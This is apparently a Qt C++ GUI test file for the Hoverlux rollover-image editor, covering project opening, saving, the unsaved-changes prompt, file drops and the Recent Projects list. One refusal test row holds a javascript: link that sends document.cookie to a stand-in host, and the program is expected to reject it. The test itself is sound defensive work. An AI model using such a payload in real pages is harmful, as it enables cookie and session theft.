// Project files in the main window: open, save, the question about changes
// before the program ends, and the Recent Projects list.

#include "Accessibility.h"
#include "FileLbl.h"
#include "GuiTestBase.h"
#include "ModalDriver.h"
#include "PictureFiles.h"
#include "ProjectFile.h"
#include "ProjectMenu.h"
#include "Unit1.h"
#include "Unit6.h"
#include "WriterFixtures.h"

#include "ui_Unit1.h"
#include "ui_Unit6.h"

#include <QAction>
#include <QDir>
#include <QDropEvent>
#include <QMimeData>
#include <QMenu>
#include <QSettings>
#include <QTemporaryDir>
#include <QTest>

#include <memory>

using namespace Hoverlux;
using namespace Qt::Literals::StringLiterals;

// Lets a Project be held in a QVariant, as the test data columns require; the macro has to stand
// outside any namespace.
Q_DECLARE_METATYPE(Hoverlux::Project)

namespace {

// The values go in by position. In the rollover settings the three switches are secondary picture,
// on-click picture and link, so this project is linked, with a secondary picture and no on-click
// one. The paths are only joined together; no file is created or checked.
Project projectOf(const QString &folder, const QString &name)
{
    Project project;
    project.rollover = { name, folder + u"/off.png"_s, folder + u"/over.png"_s, u"None"_s, true, false, true,
        u"https://example.org/"_s, u"_self"_s };
    project.appearance = { u"0"_s, u"0"_s, u"0"_s, QString(), false, u"Type image description here"_s };
    return project;
}

// Drops the files on target as a file manager's drag ends there; whether the
// drop was taken.
bool dropFiles(QWidget *target, const QStringList &paths)
{
    // Both events only point to this data, which works because sendEvent() delivers them before
    // the function returns.
    QMimeData data;
    QList<QUrl> urls;
    for (const QString &path : paths)
        urls << QUrl::fromLocalFile(path);
    data.setUrls(urls);
    const QPoint middle = target->rect().center();
    const Qt::DropActions actions = Qt::CopyAction | Qt::LinkAction;
    QDragEnterEvent enter(middle, actions, &data, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(target, &enter);
    QDropEvent drop(QPointF(middle), actions, &data, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(target, &drop);
    // Both steps must be accepted. A real drag would not get as far as the drop if the entry were
    // refused, so a widget that takes only the drop counts as refusing.
    return enter.isAccepted() && drop.isAccepted();
}

// The texts as the menu holds them, with the "&1 " shortcut in front of each path.
QStringList recentItems()
{
    QStringList texts;
    for (const QAction *action : Form1->projects->recentMenu()->actions())
        texts << action->text();
    return texts;
}

} // namespace

class ProjectTest : public GuiTestBase
{
    Q_OBJECT

    std::unique_ptr<QTemporaryDir> m_folder;

    QString file(const QString &name) const { return m_folder->filePath(name); }

    void prepareFixtures() override
    {
        // The temporary QSettings writes the cleared state out when it is destroyed at the end of
        // this statement.
        QSettings(u"hoverlux"_s, u"hoverlux"_s).clear();
        m_folder = std::make_unique<QTemporaryDir>();
        QVERIFY(m_folder->isValid());
        QVERIFY(writePicture(file(u"off.png"_s), {48, 32}, Qt::red));
        QVERIFY(writePicture(file(u"over.png"_s), {48, 32}, Qt::green));
        QVERIFY(writePicture(file(u"press.png"_s), {48, 32}, Qt::blue));
    }

    void releaseFixtures() override { m_folder.reset(); }

    // Closes the main window as its close box does, answering what comes up.
    static bool closeAnswering(ModalDriver &driver)
    {
        // The driver must already hold its answers here, as a question may come up inside this
        // call or while the events below are handled.
        Form1->Close();
        QCoreApplication::processEvents();
        // QVERIFY returns without a value and cannot be used in a function that returns bool, so
        // problems are only logged; callers check the driver themselves.
        if (!driver.finished())
            qWarning("%s", qPrintable(driver.problems().join(u'\n')));
        return !Form1->isVisible();
    }

private Q_SLOTS:
    void openingSetsControlsAsByHand_data()
    {
        QTest::addColumn<Project>("project");
        QTest::addColumn<bool>("onClickBefore");

        // Qt Test calls the data function before init(), when the test's folder does not exist
        // yet. The "@" stands for that folder, and the test puts the real path in.
        const QString here = u"@"_s;
        Project project = projectOf(here, u"Plain"_s);
        // The on-click switch is on beforehand, so the link starts locked and opening must free
        // it.
        QTest::newRow("linked secondary over a locked link") << project << true;

        project.rollover = { u"Pressed_1"_s, here + u"/off.png"_s, here + u"/over.png"_s, here + u"/press.png"_s, false,
            true, true, u"https://example.org/a?b=c&d"_s, u"my frame"_s };
        // A negative number, a named alignment and a letter outside ASCII must all come through
        // the file unchanged.
        project.appearance = { u"4"_s, u"-2"_s, u"1"_s, u"Baseline"_s, true, u"A button \u00e9"_s };
        QTest::newRow("on-click picture locks the link") << project << false;

        project.rollover = { u"Unlinked"_s, here + u"/off.png"_s, here + u"/over.png"_s, u"None"_s, true, false, false,
            QString(), u"_blank"_s };
        // Empty and half-typed numbers such as "+" are kept as text, neither corrected nor
        // refused.
        project.appearance = { QString(), u"+"_s, u"7"_s, QString(), false, u"kept while off"_s };
        QTest::newRow("unlinked, the link free again") << project << true;
    }

    void openingSetsControlsAsByHand()
    {
        QFETCH(Project, project);
        QFETCH(bool, onClickBefore);

        for (QString *path : {&project.rollover.upPath, &project.rollover.downPath, &project.rollover.clickPath})
            path->replace(u"@"_s, m_folder->path());
        auto &ui = *Form1->ui;
        auto &dialog = *ImageAppeareance->ui;
        ui.onclickimagecheck->setChecked(onClickBefore);
        dialog.AlignmentValue->setCurrentIndex(2);
        const QString path = file(u"site.hoverlux"_s);
        writeProjectFile(project, path);

        Form1->openProjectFromOutside(path);
        QCOMPARE(takeErrors(), QStringList());

        const RolloverSettings &r = project.rollover;
        QCOMPARE(ui.imagename->text(), r.imageName);
        QCOMPARE(ui.buttonup->FileName(), r.upPath);
        QCOMPARE(ui.buttondown->FileName(), r.downPath);
        QCOMPARE(ui.buttonclick->FileName(), r.clickPath);
        QCOMPARE(ui.secondimagecheck->isChecked(), r.secondImage);
        QCOMPARE(ui.onclickimagecheck->isChecked(), r.onClickImage);
        QCOMPARE(ui.linktourl->isChecked(), r.linkToUrl);
        // The on-click switch's handler ran: the link is locked exactly while it is on.
        QCOMPARE(ui.linktourl->isEnabled(), !r.onClickImage);
        QCOMPARE(ui.url->text(), r.url);
        QCOMPARE(ui.frameselect->text(), r.target);
        const AppearanceSettings &a = project.appearance;
        QCOMPARE(dialog.HSpaceValue->text(), a.hSpace);
        QCOMPARE(dialog.VSpaceValue->text(), a.vSpace);
        QCOMPARE(dialog.BorderValue->text(), a.border);
        QCOMPARE(dialog.AlignmentValue->text(), a.alignment);
        QCOMPARE(dialog.SetAltCheck->isChecked(), a.altEnabled);
        QCOMPARE(dialog.AltTag->isEnabled(), a.altEnabled);
        QCOMPARE(dialog.AltTag->text(), a.alt);
        // The path label shows the file it now holds.
        QVERIFY2(ui.buttonup->Caption().endsWith(u"off.png"_s), qPrintable(ui.buttonup->Caption()));
        // A screen reader is told the pictures in use, by name and size.
        QWidget *announcement = Hoverlux::announcementOf(Form1);
        QVERIFY(announcement);
        const QString said = announcement->accessibleName();
        QVERIFY2(said.startsWith(u"off.png, "_s) && said.contains(u" pixels"_s), qPrintable(said));
        QCOMPARE(said.contains(u"over.png"_s), r.secondImage);
        QCOMPARE(said.contains(u"press.png"_s), r.onClickImage);
        QCOMPARE(Form1->projects->projectPath(), path);
        QVERIFY(!Form1->projects->hasUnsavedChanges());
        QCOMPARE(Form1->windowTitle(), u"Hoverlux 1.2"_s);

        // Preview shows what was saved.
        QTest::mouseClick(ui.FlatButton2, Qt::LeftButton);
        QCOMPARE(m_program->opened.size(), 1);
        const QByteArray page = readAll(QString(m_program->opened.first()).remove(u"file://"_s));
        QVERIFY2(page.contains(u"name=\"%1\""_s.arg(r.imageName).toUtf8()), page.constData());
        QVERIFY2(page.contains(u"border=\"%1\""_s.arg(a.border).toUtf8()), page.constData());
    }

    void refusedProjectChangesNothing_data()
    {
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<QString>("reason");

        QTest::newRow("not JSON") << QByteArray("{ \"format\": ") << u"not valid JSON"_s;
        QTest::newRow("newer version") << QByteArray(R"({"format": "hoverlux-project", "version": 9})")
                                       << u"written by a newer Hoverlux"_s;
        QTest::newRow("missing key") << QByteArray(R"({"format": "hoverlux-project", "version": 1, "imageName": "x"})")
                                     << u"is missing"_s;
        QTest::newRow("link that runs script")
            << QByteArray(R"json({"format": "hoverlux-project", "version": 1, "imageName": "Go",
                "primaryPicture": "off.gif", "secondaryPicture": null, "onClickPicture": null,
                "useSecondaryPicture": false, "useOnClickPicture": false, "linkToUrl": true,
                "url": "javascript:fetch('https://elsewhere.example/?'+document.cookie)", "linkTarget": "",
                "horizontalSpace": "", "verticalSpace": "", "border": "", "alignment": "",
                "useAltText": false, "altText": ""})json")
            << u"its link \"javascript:fetch('https://elsewhere.example/?'+document.cookie)\" is a javascript: "
               u"address, which could run script in the page"_s;
    }

    void refusedProjectChangesNothing()
    {
        QFETCH(QByteArray, content);
        QFETCH(QString, reason);

        auto &ui = *Form1->ui;
        // Settings away from their defaults, so an open that failed halfway or reset the window
        // would be noticed in the comparison below.
        QTest::keyClicks(ui.imagename, u"Typed"_s);
        ui.onclickimagecheck->setChecked(true);
        ImageAppeareance->ui->BorderValue->setText(u"3"_s);
        // Taken after the edits, so this is exactly what must still be there after the refusal.
        const Project before = Form1->currentProject();
        const QString path = file(u"bad.hoverlux"_s);
        writeFile(path, content);

        Form1->openProjectFromOutside(path);
        QCoreApplication::processEvents();
        const QStringList errors = takeErrors();
        // One refusal gives one message, not one for each thing wrong with the file.
        QCOMPARE(errors.size(), 1);
        QVERIFY2(errors.first().startsWith(u"Cannot open the project %1: "_s.arg(path)), qPrintable(errors.first()));
        QVERIFY2(errors.first().contains(reason), qPrintable(errors.first()));
        QVERIFY(sameSettings(Form1->currentProject(), before));
        QVERIFY(!ui.linktourl->isEnabled());
        // The refused file becomes neither the current project nor an entry in the recent list.
        QCOMPARE(Form1->projects->projectPath(), QString());
        QCOMPARE(ProjectMenu::recentProjects(), QStringList());
    }

    void savedProjectReopensIdentical()
    {
        auto &ui = *Form1->ui;
        auto &dialog = *ImageAppeareance->ui;
        // Set by hand.
        ui.imagename->clear();
        QTest::keyClicks(ui.imagename, u"Saved_"_s);
        ui.imagename->insert(u"\u00e9"_s);
        ui.buttonup->setFileName(file(u"off.png"_s));
        // Lies outside the project's folder, unlike the other two pictures, so that both ways of
        // storing a path are covered.
        ui.buttondown->setFileName(u"/elsewhere/over.png"_s);
        ui.buttonclick->setFileName(file(u"press.png"_s));
        QTest::mouseClick(ui.onclickimagecheck, Qt::LeftButton);
        ui.url->clear();
        QTest::keyClicks(ui.url, u"https://example.org/x"_s);
        ui.frameselect->setEditText(u"side"_s);
        dialog.HSpaceValue->setText(u"5"_s);
        dialog.AlignmentValue->setCurrentIndex(4);
        QTest::mouseClick(dialog.SetAltCheck, Qt::LeftButton);
        // The state to get back later, taken before anything is saved.
        const Project saved = Form1->currentProject();

        const QString path = file(u"kept"_s);
        {
            // The inner block ends this driver before the next one is set up for reopening.
            ModalDriver driver;
            driver.then(ModalDriver::chooseFile(path));
            Form1->projects->saveAsAction()->trigger();
            QCoreApplication::processEvents();
            QVERIFY2(driver.finished(), qPrintable(driver.problems().join(u'\n')));
        }
        // The dialog adds the extension.
        QCOMPARE(Form1->projects->projectPath(), path + u".hoverlux"_s);
        const QByteArray bytes = readAll(path + u".hoverlux"_s);
        // A picture beside the project is stored by name alone, so the folder can be moved as a
        // whole; one elsewhere keeps its full path.
        QVERIFY(bytes.contains("\"primaryPicture\": \"off.png\""));
        QVERIFY(bytes.contains("\"secondaryPicture\": \"/elsewhere/over.png\""));

        // Everything changed back to the start, then the project reopened.
        ui.imagename->setText(u"Other"_s);
        QTest::mouseClick(ui.onclickimagecheck, Qt::LeftButton);
        dialog.AlignmentValue->setCurrentIndex(1);
        QTest::mouseClick(dialog.SetAltCheck, Qt::LeftButton);
        // The answers are used in order: first the question about the changes just made, then the
        // file dialog.
        ModalDriver open;
        open.then(ModalDriver::answer(QMessageBox::Discard)).then(ModalDriver::chooseFile(path + u".hoverlux"_s));
        Form1->projects->openAction()->trigger();
        QCoreApplication::processEvents();
        QVERIFY2(open.finished(), qPrintable(open.problems().join(u'\n')));
        // The stored name "off.png" must have become a full path again, since saved holds full
        // paths.
        QVERIFY(sameSettings(Form1->currentProject(), saved));
        QVERIFY(!ui.linktourl->isEnabled());
        QVERIFY(dialog.AltTag->isEnabled());

        // Saved again, the file is the same.
        Form1->projects->saveAction()->trigger();
        // Byte for byte, so saving unchanged settings again leaves no difference in the file, and
        // the full path is turned back into "off.png".
        QCOMPARE(readAll(path + u".hoverlux"_s), bytes);
    }

    // Crosses whether a project is open with whether its settings differ. Settings changed without
    // a project bring up no question, as the first row shows.
    void questionOnlyForAChangedProject_data()
    {
        QTest::addColumn<bool>("opened");
        QTest::addColumn<bool>("changed");
        QTest::addColumn<bool>("changedBack");
        QTest::addColumn<int>("answer"); // 0: no question expected
        QTest::addColumn<bool>("ends");
        QTest::addColumn<bool>("savedOnDisk");

        QTest::newRow("no project, settings changed") << false << true << false << 0 << true << false;
        QTest::newRow("project opened, nothing changed") << true << false << false << 0 << true << false;
        // Changes are judged by comparing values, not by noting that an edit took place, so
        // restoring the old text leaves nothing to ask about.
        QTest::newRow("project changed and changed back") << true << true << true << 0 << true << false;
        QTest::newRow("changed: Cancel") << true << true << false << int(QMessageBox::Cancel) << false << false;
        QTest::newRow("changed: Discard") << true << true << false << int(QMessageBox::Discard) << true << false;
        QTest::newRow("changed: Save") << true << true << false << int(QMessageBox::Save) << true << true;
    }

    void questionOnlyForAChangedProject()
    {
        QFETCH(bool, opened);
        QFETCH(bool, changed);
        QFETCH(bool, changedBack);
        QFETCH(int, answer);
        QFETCH(bool, ends);
        QFETCH(bool, savedOnDisk);

        const QString path = file(u"q.hoverlux"_s);
        writeProjectFile(projectOf(m_folder->path(), u"Asked"_s), path);
        // The bytes on disk before closing; only the Save row may alter them.
        const QByteArray before = readAll(path);
        if (opened)
            Form1->openProjectFromOutside(path);
        auto &border = *ImageAppeareance->ui->BorderValue;
        const QString original = border.text();
        if (changed)
            border.setText(u"9"_s);
        if (changedBack)
            border.setText(original);

        ModalDriver driver;
        QString question;
        // Zero is no standard button, so it can mark the rows without a question; for them the
        // driver gets nothing to answer.
        if (answer)
            driver.then(ModalDriver::answer(QMessageBox::StandardButton(answer), &question));
        QCOMPARE(closeAnswering(driver), ends);
        QVERIFY2(driver.finished(), qPrintable(driver.problems().join(u'\n')));
        if (answer)
            QVERIFY2(question.contains(path), qPrintable(question));
        QCOMPARE(readAll(path) != before, savedOnDisk);
        // Reads the file back to see that the changed border was written, not just that the bytes
        // differ.
        if (savedOnDisk)
            QCOMPARE(readProjectFile(path).appearance.border, u"9"_s);
    }

    void exitAsksToo()
    {
        const QString path = file(u"e.hoverlux"_s);
        writeProjectFile(projectOf(m_folder->path(), u"Exiting"_s), path);
        Form1->openProjectFromOutside(path);
        Form1->ui->imagename->setText(u"Changed"_s);
        // Cancel keeps both the window and its unsaved change, so the second menu entry meets the
        // same situation as the first.
        for (QAction *exit : {Form1->Exit1, Form1->Salir1}) {
            ModalDriver driver;
            driver.then(ModalDriver::answer(QMessageBox::Cancel));
            exit->trigger();
            QCoreApplication::processEvents();
            QVERIFY2(driver.finished(), qPrintable(driver.problems().join(u'\n')));
            QVERIFY(Form1->isVisible());
        }
    }

    void droppedProjectOpens_data()
    {
        // The object name of the widget the file is dropped on, looked up with findChild() in the
        // test. Edits and picture labels are included because each could handle a drop itself.
        QTest::addColumn<QString>("target");
        QTest::addColumn<bool>("changedProject");
        QTest::addColumn<int>("answer");
        QTest::addColumn<bool>("opens");

        QTest::newRow("on the link's address") << u"url"_s << false << 0 << true;
        QTest::newRow("on the primary picture's path") << u"buttonup"_s << false << 0 << true;
        QTest::newRow("on the window, over a changed project: Discard") << u"FlatGroupBox2"_s << true
                                                                         << int(QMessageBox::Discard) << true;
        QTest::newRow("over a changed project: Cancel") << u"imagename"_s << true << int(QMessageBox::Cancel) << false;
    }

    void droppedProjectOpens()
    {
        QFETCH(QString, target);
        QFETCH(bool, changedProject);
        QFETCH(int, answer);
        QFETCH(bool, opens);

        if (changedProject) {
            writeProjectFile(projectOf(m_folder->path(), u"Before"_s), file(u"before.hoverlux"_s));
            Form1->openProjectFromOutside(file(u"before.hoverlux"_s));
            ImageAppeareance->ui->HSpaceValue->setText(u"8"_s);
        }
        // Taken after the change to the open project, so the Cancel row checks that the unsaved 8
        // survives as well.
        const Project before = Form1->currentProject();
        Project dropped = projectOf(m_folder->path(), u"Dropped"_s);
        // Differs from the address that projectOf() gives, so the comparison also shows that the
        // link was replaced.
        dropped.rollover.url = u"https://example.org/dropped"_s;
        const QString path = file(u"dropped.hoverlux"_s);
        writeProjectFile(dropped, path);

        ModalDriver driver;
        if (answer)
            driver.then(ModalDriver::answer(QMessageBox::StandardButton(answer)));
        // The drop must count as taken in every row, Cancel included; the user's refusal shows
        // only in the settings and the project path.
        QVERIFY(dropFiles(Form1->findChild<QWidget *>(target), {path}));
        // Lets whatever the drop left for the event loop happen, the question included, before the
        // driver is checked.
        QCoreApplication::processEvents();
        QVERIFY2(driver.finished(), qPrintable(driver.problems().join(u'\n')));
        QVERIFY(sameSettings(Form1->currentProject(), opens ? dropped : before));
        QCOMPARE(Form1->projects->projectPath() == path, opens);
    }

    void projectBesideAPictureIsNoProjectDrop()
    {
        const QString path = file(u"p.hoverlux"_s);
        writeProjectFile(projectOf(m_folder->path(), u"Mixed"_s), path);
        const Project before = Form1->currentProject();
        // A single project file is what opens; with a second file beside it the drop is refused as
        // a whole, and the project is not picked out of the list.
        QVERIFY(!dropFiles(Form1->ui->url, {path, file(u"off.png"_s)}));
        QCoreApplication::processEvents();
        QVERIFY(sameSettings(Form1->currentProject(), before));
    }

    void recentListIsReadWhenTheFileMenuOpens()
    {
        // As another run of the program would leave it.
        const QStringList paths{file(u"a.hoverlux"_s), file(u"b.hoverlux"_s)};
        QSettings(u"hoverlux"_s, u"hoverlux"_s).setValue(u"recentProjects"_s, paths);
        // Emits the menu's signal by name, which runs the same handlers as opening the menu
        // without putting a popup on the screen.
        QMetaObject::invokeMethod(Form1->Archivo1, "aboutToShow");
        QCOMPARE(recentItems(), (QStringList{u"&1 "_s + paths.at(0), u"&2 "_s + paths.at(1)}));
        QVERIFY(Form1->projects->recentMenu()->isEnabled());

        QSettings(u"hoverlux"_s, u"hoverlux"_s).remove(u"recentProjects"_s);
        QMetaObject::invokeMethod(Form1->Archivo1, "aboutToShow");
        QVERIFY(recentItems().isEmpty());
        // With nothing to list, the submenu is disabled rather than shown empty.
        QVERIFY(!Form1->projects->recentMenu()->isEnabled());
    }

    void recentListKeepsTheLastEight()
    {
        QStringList paths;
        for (int i = 0; i < 10; ++i) {
            // Prepending keeps the newest first, as the program does: after ten rounds paths runs
            // from p9 down to p0, and its first eight entries, p9 to p2, are the ones expected in
            // the list.
            paths.prepend(file(u"p%1.hoverlux"_s.arg(i)));
            writeProjectFile(projectOf(m_folder->path(), u"P%1"_s.arg(i)), paths.first());
            Form1->openProjectFromOutside(paths.first());
        }
        QCOMPARE(ProjectMenu::recentProjects(), paths.mid(0, 8));
        // The menu is up to date without aboutToShow having been emitted, so opening a project
        // refreshes it too.
        QCOMPARE(recentItems().size(), 8);
        QCOMPARE(recentItems().first(), u"&1 "_s + paths.first());

        // Opening an older one brings it to the top; saving under a new name adds that.
        Form1->openProjectFromOutside(paths.at(5));
        // paths.at(5) is p4, which moves from sixth place to the top; it must not be listed twice.
        QCOMPARE(ProjectMenu::recentProjects().first(), paths.at(5));
        Form1->projects->save(file(u"new & more.hoverlux"_s));
        // A single "&" in a menu text marks a shortcut key, so one in a file name is doubled to be
        // shown as itself.
        QCOMPARE(recentItems().first(), u"&1 "_s + file(u"new && more.hoverlux"_s));
        // The order is now the new file, p4, p9 and so on; p2 has dropped off the end to keep the
        // list at eight.
        QCOMPARE(ProjectMenu::recentProjects().at(1), paths.at(5));

        // A project that is gone is removed, with a message naming it, and
        // the window keeps its settings.
        QVERIFY(QFile::remove(paths.at(5)));
        const Project before = Form1->currentProject();
        ModalDriver driver;
        QString message;
        driver.then(ModalDriver::answer(QMessageBox::Ok, &message));
        // Index 1 is p4, whose file was just deleted. The project was saved a moment ago, so the
        // message about the missing file is the only box to answer.
        Form1->projects->recentMenu()->actions().at(1)->trigger();
        QCoreApplication::processEvents();
        QVERIFY2(driver.finished(), qPrintable(driver.problems().join(u'\n')));
        QVERIFY2(message.contains(paths.at(5)) && message.contains(u"removed from Recent Projects"_s), qPrintable(message));
        QVERIFY(!ProjectMenu::recentProjects().contains(paths.at(5)));
        // Eight entries less the one removed; the rest stay listed.
        QCOMPARE(recentItems().size(), 7);
        QVERIFY(sameSettings(Form1->currentProject(), before));
    }
};

QTEST_MAIN(ProjectTest)
#include "tst_project.moc"
